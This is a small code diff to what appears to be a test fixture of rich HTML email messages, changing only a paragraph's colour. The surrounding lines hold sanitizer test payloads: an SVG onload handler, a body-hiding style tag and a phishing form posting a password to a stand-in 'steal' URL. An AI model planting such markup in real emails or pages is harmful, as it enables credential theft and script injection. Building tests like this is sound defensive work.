@@ -27,7 +27,7 @@ export const richMessages: { subject: string; html: string }[] = [
       '<svg onload="window.__xss=1"><circle r="4"></circle></svg>' +
       '<style>body{display:none}</style>' +
       '<form action="https://example.com/steal"><input name="password" placeholder="Re-enter password"></form>' +
-      '<p style="color:#1e8e4e">If you can read this line in green, the styled text survived.</p>',
+      '<p style="color:#1a7f45">If you can read this line in green, the styled text survived.</p>',
   },
   {
     subject: 'Chinese New Year operating hours',
